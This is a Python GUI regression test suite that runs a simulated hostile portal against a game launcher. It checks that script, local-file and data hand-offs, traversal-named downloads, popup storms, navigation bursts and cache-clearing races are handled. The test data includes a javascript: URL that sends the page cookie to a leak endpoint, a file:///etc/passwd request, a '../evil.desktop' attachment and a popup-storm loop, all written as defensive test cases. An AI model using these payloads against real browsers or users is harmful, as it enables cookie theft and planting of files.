"""A hostile portal against the real program: what a page of the portal, or a
frame of another site in it, may try, and what the launcher must not let
through.  Each test is one row of attacks; its docstring says what it guards."""
import os
import stat
import time
import unittest

from harness import DisplayTest, wait_for

# The portal page that starts the game, then, once the game page has set its
# cookie, runs the attacks in turn and finally starts the game anew on a
# second address, the sentinel that shows the attacks have been dealt with.
ATTACK_PAGE = """<!DOCTYPE html><title>portal</title>
<a id=game href="client://loadgame|%(game)s">game</a>
%(links)s
<a id=sentinel href="client://loadgame|%(sentinel)s">sentinel</a>
<script>
document.getElementById('game').click();
var t = setInterval(function () {
  if (document.cookie.indexOf('zgame=1') < 0) return;
  clearInterval(t);
  document.querySelectorAll('a.attack').forEach(function (a) { a.click(); });
  document.getElementById('sentinel').click();
}, 50);
</script>"""

GAME_PAGE = ("<!DOCTYPE html><title>game %s</title><body style='background:#123'>"
             "<script>document.cookie = 'zgame=1; path=/';</script>")

# A game page that waits for the test's word to load a cacheable script, and
# whose whole window is a link to a page that loads it again.
RACE_GAME = """<!DOCTYPE html><title>race</title>
<a href="%s" style="position:fixed;inset:0;background:#234">next</a>
<script>
var t = setInterval(function () {
  fetch('/t/cmd').then(function (r) { return r.text(); }).then(function (cmd) {
    if (cmd !== 'load' || !t) return;
    clearInterval(t); t = 0;
    var s = document.createElement('script'); s.src = '/t/race.js'; document.head.appendChild(s);
  });
}, 50);
</script>"""

# The game window's menu button and the cache dialog's controls.
FRAME, BAR_PADDING, STRIP_WIDTH, MENU_X = 2, 5, 124, 0
CHECK_BOX1 = (23 + 8, 32 + 8)
EDIT1 = (24 + 80, 160 + 13)
BUTTON1 = (191 + 60, 156 + 17)


class HostilePortalTest(DisplayTest):
    channel = 0

    def open_page(self, path, body, headers=None):
        self.portal.add_page(path, body, headers)
        l = self.launcher or self.start_launcher()
        l.wait_event("the first blank page", "document-complete", lambda e: e["view"] == "launcher")
        self.open_in_launcher(self.portal.url(path))
        return l

    def game_loads(self):
        return [e for e in self.launcher.events()
                if e["event"] in ("navigate", "navigate-full") and e["view"] == "game"]

    def test_hand_offs_of_what_is_no_web_page_load_nothing(self):
        """A game start carries an http(s) game address or nothing the game
        window loads: script would run in the game's origin with its cookie,
        a local file or a made-up page would show as the game."""
        attacks = [
            # address after the marker, why it must not load
            ("javascript:fetch('%s?'+document.cookie)" % self.portal.url("/t/leak"),
             "script in the game page, sending its cookie away"),
            ("JavaScript:fetch('%s?caps')" % self.portal.url("/t/leak"), "the scheme in capitals"),
            ("file:///etc/passwd", "a local file in the game window"),
            ("data:text/html,<script>fetch('%s?data')</script>" % self.portal.url("/t/leak"),
             "a page the portal made up"),
        ]
        game, sentinel = self.portal.url("/t/game-1"), self.portal.url("/t/game-2")
        self.portal.add_page("/t/game-1", GAME_PAGE % 1)
        self.portal.add_page("/t/game-2", GAME_PAGE % 2)
        links = "".join('<a class=attack href="client://loadgame|%s">x</a>' % a.replace('"', "&quot;")
                        for a, _ in attacks)
        l = self.open_page("/t/attack", ATTACK_PAGE % {"game": game, "sentinel": sentinel,
                                                       "links": links})
        l.wait_event("the sentinel game page", "document-complete",
                     lambda e: e["view"] == "game" and e["url"] == sentinel, timeout=30)
        caught = [e["url"] for e in l.events("before-navigate") if e["view"] == "launcher"]
        for address, why in attacks:
            with self.subTest(why):
                self.assertIn("client://loadgame|" + address, caught, "the catcher saw it")
        # Its own blank page at creation, then the two game pages, nothing else.
        self.assertEqual([e["url"] for e in self.game_loads()], ["about:blank", game, sentinel])
        self.assertEqual([q for q in self.portal.requests() if q["path"].startswith("/t/leak")], [])
        self.assertTrue(l.mapped("game"))
        self.assertFalse(l.mapped("launcher"))

    def test_a_download_asks_and_never_replaces_a_file_on_its_own(self):
        """A response sent as an attachment in any frame was written into the
        home folder without a word, and replaced (in fact deleted) a file of
        the same name.  It must be offered, and declining writes nothing."""
        attachment = {"Content-Type": "application/octet-stream"}
        self.portal.add_page("/t/evil", "[Desktop Entry]\nExec=evil\n",
                             dict(attachment, **{"Content-Disposition":
                                                 "attachment; filename=../evil.desktop"}))
        self.portal.add_page("/t/notes", "notes\n",
                             dict(attachment, **{"Content-Disposition":
                                                 "attachment; filename=notes.txt"}))
        l = self.start_launcher()
        existing = os.path.join(l.home, "evil.desktop")
        with open(existing, "w") as f:
            f.write("keep")
        # The file chooser keeps its settings in hidden folders of its own.
        files = lambda: sorted(n for n in os.listdir(l.home) if not n.startswith("."))
        before = files()

        # From a frame of the portal page: offered, declined, nothing written.
        self.open_page("/t/dl", "<!DOCTYPE html><iframe src=\"/t/evil\"></iframe>")
        offer = l.wait_event("the offer", "download-offered")[0]
        self.assertEqual((offer["name"], offer["folder"]), ("evil.desktop", l.home))
        self.answer_save_dialog("Escape")
        l.wait_event("the answer", "download-declined")
        wait_for("the dialog to close", lambda: not l.mapped("save-download"), timeout=10)
        with open(existing) as f:
            self.assertEqual(f.read(), "keep")
        self.assertEqual(files(), before)

        # Saved when the player says so, where the dialog started.
        self.open_in_launcher(self.portal.url("/t/notes"))
        l.wait_event("the second offer", "download-offered",
                     lambda e: e["name"] == "notes.txt")
        self.answer_save_dialog("Return")
        l.wait_event("the download", "download-finished", lambda e: e["destination"])
        with open(os.path.join(l.home, "notes.txt")) as f:
            self.assertEqual(f.read(), "notes\n")
        with open(existing) as f:
            self.assertEqual(f.read(), "keep")

    def answer_save_dialog(self, key):
        self.launcher.wait_mapped("save-download")
        self.launcher.screenshot(os.path.join(self.workdir, "save-download-%s.png" % key))
        self.xdo("windowfocus", "--sync", self.launcher.window("save-download").id)
        self.xdo("key", key)

    def test_one_click_opens_one_popup(self):
        """A click that runs window.open 200 times opened 145 windows."""
        self.portal.add_page("/t/pop", "<!DOCTYPE html><title>pop</title>")
        l = self.open_page("/t/storm", """<!DOCTYPE html><title>storm</title>
<button id=b style="position:fixed;inset:0">storm</button>
<script>document.getElementById('b').onclick = function () {
  for (var i = 0; i < 200; i++) window.open('/t/pop?' + i, '_blank', 'width=300,height=200');
};</script>""")
        l.wait_event("the storm page", "document-complete", lambda e: e["url"].endswith("/t/storm"))
        self.click(*self.launcher_page_corner())
        wait_for("199 windows refused", lambda: len(l.events("popup-refused")) == 199, timeout=30)
        l.wait_mapped("portal-popup")
        self.assertEqual(len(l.events("popup-shown")), 1)
        self.assertEqual(l.mapped_count("portal-popup"), 1)

        # The next click is a new action, good for one more window.  The
        # pop-up opens over the launcher and no window manager raises it.
        for role, w in l.all_windows():
            if role == "portal-popup":
                self.xdo("windowmove", "--sync", w.id, 1500, 950)
        self.click(*self.launcher_page_corner())
        wait_for("the second window", lambda: len(l.events("popup-shown")) == 2, timeout=30)
        wait_for("its 199 refusals", lambda: len(l.events("popup-refused")) == 398, timeout=30)

    def launcher_page_corner(self):
        # Near the page's corner: the pop-up opens in the middle of the screen.
        return self.browser_point(20, 20)

    def test_hand_offs_10_ms_apart_show_the_last_game_once(self):
        """Each hand-off re-issues its navigation once at most if the engine
        aborts it: hand-offs close together must not keep cancelling each
        other (the game page never showed, the server got 1,613 requests in
        21 s).  Whether a burst starts the cycle depends on the order of the
        engine's messages (two in three bursts did before the fix), so the
        portal sends three, each once the last one's game page has shown."""
        rounds, count = 3, 8
        games = [[self.portal.url("/t/game-%d-%d" % (r, n)) for n in range(count)]
                 for r in range(rounds)]
        for r in range(rounds):
            for n in range(count):
                self.portal.add_page("/t/game-%d-%d" % (r, n),
                                     "<!DOCTYPE html><title>game</title><script>"
                                     "document.cookie = 'zround=%d; path=/';</script>" % r)
        links = "".join('<a href="client://loadgame|%s">x</a>' % g for burst in games for g in burst)
        l = self.open_page("/t/burst", """<!DOCTYPE html><title>burst</title>%s
<script>var links = document.querySelectorAll('a'), i = 0, round = 0;
function burst() {
  var t = setInterval(function () {
    links[i++].click();
    if (i %% %d) return;
    clearInterval(t);
    var done = round++, w = setInterval(function () {
      if (document.cookie.indexOf('zround=' + done) < 0) return;
      clearInterval(w);
      if (round < %d) burst();
    }, 20);
  }, 10);
}
burst();
</script>""" % (links, count, rounds))
        for burst in games:
            l.wait_event("a burst's last game page", "navigate-complete",
                         lambda e: e["view"] == "game" and e["url"] == burst[-1], timeout=30)
        shown = [e["url"] for e in l.events("navigate-complete") if e["view"] == "game"]
        for burst in games:
            self.assertEqual(shown.count(burst[-1]), 1, shown)
        self.assertEqual(shown[-1], games[-1][-1], "the last hand-off wins")
        # Each hand-off's request, and one re-issue of each at most.
        total = rounds * count
        requests = [q for q in self.portal.requests() if q["path"].startswith("/t/game-")]
        self.assertLessEqual(len(requests), 2 * total, [q["path"] for q in requests])
        self.assertLessEqual(len(l.events("navigate-resumed")), total)

    def test_the_cache_dialog_clears_what_was_loaded_just_before_the_click(self):
        """The engine writes a cache entry a while after the load; one loaded
        a moment before the click must be gone all the same once the dialog
        says the browser cache is clear."""
        cacheable = {"Cache-Control": "max-age=86400", "Content-Type": "application/javascript"}
        self.portal.add_page("/t/race.js", "window.raced = 1;", cacheable)
        self.portal.add_page("/t/cmd", "wait", {"Cache-Control": "no-store",
                                                "Content-Type": "text/plain"})
        # The game page loads the script when the test says so, and links to
        # a page that loads it again.
        self.portal.add_page("/t/race-game", RACE_GAME % self.portal.url("/t/race-after"))
        self.portal.add_page("/t/race-after", "<!DOCTYPE html><title>after</title>"
                             "<script src=\"/t/race.js\"></script>")
        l = self.open_page("/t/race-start", "<a id=go href=\"client://loadgame|%s\">go</a>"
                           "<script>document.getElementById('go').click()</script>"
                           % self.portal.url("/t/race-game"))
        l.wait_event("the game page", "document-complete",
                     lambda e: e["view"] == "game" and e["url"].endswith("/t/race-game"))
        x, y = self.open_cache_dialog()
        self.click(x + CHECK_BOX1[0], y + CHECK_BOX1[1])
        self.click(x + EDIT1[0], y + EDIT1[1])
        self.xdo("type", "--delay", "20", "yes")
        self.xdo("mousemove", "--sync", x + BUTTON1[0], y + BUTTON1[1])

        self.portal.add_page("/t/cmd", "load", {"Cache-Control": "no-store",
                                                "Content-Type": "text/plain"})
        fetched = self.portal.wait_request("the script's load", lambda q: q["path"] == "/t/race.js")
        self.xdo("click", 1)
        clicked = time.time()
        line = l.wait_event("the browser line", "cache-line", timeout=30)[0]
        self.assertEqual(line["text"], "浏览器缓存清理成功！")
        before = clicked - fetched[0]["time"]
        self.assertLess(before, 0.65, "the script was loaded just before the click")

        l.send_delete("clean-cache")
        wait_for("the dialog to close", lambda: not l.mapped("clean-cache"), timeout=10)
        gx, gy, gw, gh = l.geometry("game")
        self.click(gx + gw // 2, gy + gh // 2)
        l.wait_event("the page after", "document-complete",
                     lambda e: e["view"] == "game" and e["url"].endswith("/t/race-after"))
        loads = [q for q in self.portal.requests() if q["path"] == "/t/race.js"]
        # What the engine caches tells where the player went: the folder is
        # the player's alone, as the data folder is.
        cache = os.path.join(l.home, ".cache", "zarvok-launcher")
        self.assertEqual(stat.S_IMODE(os.stat(cache).st_mode), 0o700)
        self.assertEqual(len(loads), 2, "loaded %.2f s before the click, then fetched again "
                         "rather than served from the cache" % before)

    def open_cache_dialog(self):
        l = self.launcher
        gx, gy, gw, gh = l.geometry("game")
        self.click(gx + gw - FRAME - BAR_PADDING - STRIP_WIDTH + MENU_X + 15, gy + FRAME + 15)
        l.wait_event("the menu", "menu-popup")
        for key in ("Down", "Down", "Down", "Return"):
            self.xdo("key", key)
        l.wait_mapped("clean-cache", timeout=10)
        x, y, _, _ = l.geometry("clean-cache")
        return x, y


if __name__ == "__main__":
    unittest.main()
